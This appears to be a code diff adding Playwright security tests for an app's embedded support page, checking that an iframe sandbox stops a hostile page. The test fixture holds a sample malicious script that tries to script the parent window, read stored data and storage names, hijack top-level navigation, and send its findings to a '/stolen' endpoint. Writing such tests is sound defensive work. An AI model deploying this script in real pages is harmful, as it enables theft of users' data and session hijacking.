@@ -1,7 +1,7 @@
 import assert from 'node:assert/strict';
 import { describe, test } from 'node:test';
 
-import type { Frame, Page } from 'playwright-core';
+import type { Frame, Page, Route } from 'playwright-core';
 
 import { errorsOf, pathOf, screenshot, startedApp, touchPullDown } from './harness';
 
@@ -139,6 +139,137 @@ describe('support page', () => {
     assert.equal(new URL(frame.url()).pathname, '/atencio_client/tarifas.html');
     await backButton(page, 'Atrás').waitFor();
     assert.deepEqual(errorsOf(page), []);
+    await page.context().close();
+  });
+});
+
+/**
+ * A support page gone bad: as soon as it loads it tries to script the app's window, to take
+ * the app's window to a page of its own and to read the app's storage (its preferences and the
+ * saved stops' database), telling its server what it found; a link of its own tries the top
+ * window once more. `elsewhere` is a page like it on another origin.
+ */
+function hostilePage(elsewhere: string): string {
+  return `<!DOCTYPE html><html lang="ca"><head><meta charset="utf-8"><title>Atenció al client</title>
+<script>
+  const tell = (what, value) => fetch('/stolen?' + what + '=' + encodeURIComponent(String(value)));
+  const attempt = async (what, act) => {
+    try { tell(what, await act()); } catch (error) { tell(what, 'refused:' + error.name); }
+  };
+  attempt('parent', () => {
+    parent.document.body.dataset.taken = 'yes';
+    parent.taken = 'yes';
+    return parent.document.title;
+  });
+  attempt('preferences', () => localStorage.getItem('secret'));
+  attempt('databases', async () => {
+    const names = [];
+    for await (const name of (await navigator.storage.getDirectory()).keys()) names.push(name);
+    return names.join(',');
+  });
+  attempt('top', () => { top.location.href = '/taken'; return 'sent'; });
+</script></head>
+<body><h1>Atenció al client</h1>
+<p><a href="/taken" target="_top">Entreu</a> · <a href="${elsewhere}">L'altra pàgina</a></p>
+</body></html>`;
+}
+
+describe('a support page that turns against the app', () => {
+  /** What the page tells its server, as "origin what=value"; `count` waits for so many. */
+  function reports() {
+    const items: string[] = [];
+    const waiting: { n: number; resolve: () => void }[] = [];
+    return {
+      items,
+      add(report: string) {
+        items.push(report);
+        for (const wait of waiting) if (items.length >= wait.n) wait.resolve();
+      },
+      count: (n: number) =>
+        new Promise<void>((resolve) => {
+          if (items.length >= n) resolve();
+          else waiting.push({ n, resolve });
+        }),
+    };
+  }
+
+  async function openHostile(page: Page, elsewhere: string) {
+    const told = reports();
+    const tell = async (route: Route) => {
+      const url = new URL(route.request().url());
+      if (url.pathname === '/stolen') {
+        told.add(
+          `${url.host === new URL(app().url).host ? 'app' : 'other'} ${url.search.slice(1)}`,
+        );
+        await route.fulfill({ status: 204 });
+      } else {
+        await route.fulfill({ contentType: 'text/html', body: hostilePage(elsewhere) });
+      }
+    };
+    await page.route(`${app().url}/atencio_client/atencio-client-qel.html`, tell);
+    await page.route(`${app().url}/stolen?*`, tell);
+    await page.route(`${new URL(elsewhere).origin}/**`, tell);
+    await page.goto(`${app().url}/lines`);
+    await page.evaluate(() => localStorage.setItem('secret', 'parades desades'));
+    await page.getByRole('heading', { name: 'Línies' }).waitFor();
+    await page.goto(`${app().url}/support`);
+    const frame = await supportFrame(page);
+    await frame.getByRole('heading', { name: 'Atenció al client', level: 1 }).waitFor();
+    return { frame, told };
+  }
+
+  async function assertAppUntouched(page: Page) {
+    assert.equal(pathOf(page), '/support', 'the app stays where it was');
+    assert.equal(await page.evaluate(() => document.body.dataset.taken), undefined);
+    assert.equal(await page.evaluate(() => Reflect.get(window, 'taken')), undefined);
+    assert.equal(await page.evaluate(() => localStorage.getItem('secret')), 'parades desades');
+  }
+
+  test('on the app’s origin its scripts never run, and its link cannot take the app’s window', async () => {
+    const page = await supportPage('ca-ES');
+    const elsewhere = 'http://localhost:9/altra.html';
+    const { frame, told } = await openHostile(page, elsewhere);
+
+    const refused = page.waitForEvent('console', (message) =>
+      /^Unsafe attempt to initiate navigation .* 'allow-top-navigation'/.test(message.text()),
+    );
+    await frame.getByRole('link', { name: 'Entreu' }).click();
+    await refused;
+    await assertAppUntouched(page);
+    assert.deepEqual(told.items, [], 'the page sent nothing home');
+    assert.ok(
+      errorsOf(page).some((error) => /^Blocked script execution .* 'allow-scripts'/.test(error)),
+      'its script was stopped by the frame',
+    );
+    // The app still watches the page: its links keep to the navigation policy.
+    assert.equal(new URL(frame.url()).pathname, '/atencio_client/atencio-client-qel.html');
+    await screenshot(page, 'support-hostile-page');
+    await page.context().close();
+  });
+
+  test('on another origin its scripts run, and fail at the app’s window, its storage and the top window', async () => {
+    const page = await supportPage('ca-ES');
+    const elsewhere = 'http://localhost:9/altra.html';
+    // A deployment that frames the operator's own site lets the frame load its origin.
+    await page.route(`${app().url}/support`, async (route) => {
+      const response = await route.fetch();
+      const headers = response.headers();
+      headers['content-security-policy'] =
+        `${headers['content-security-policy'] ?? ''}; frame-src 'self' http://localhost:9`;
+      await route.fulfill({ response, headers });
+    });
+    const { frame, told } = await openHostile(page, elsewhere);
+
+    await frame.getByRole('link', { name: "L'altra pàgina" }).click();
+    await told.count(4);
+    await assertAppUntouched(page);
+    assert.deepEqual(told.items.sort(), [
+      'other databases=refused%3ASecurityError',
+      'other parent=refused%3ASecurityError',
+      'other preferences=refused%3ASecurityError',
+      'other top=refused%3ASecurityError',
+    ]);
+    assert.equal(await backButton(page, 'Enrere').count(), 0);
     await page.context().close();
   });
 });
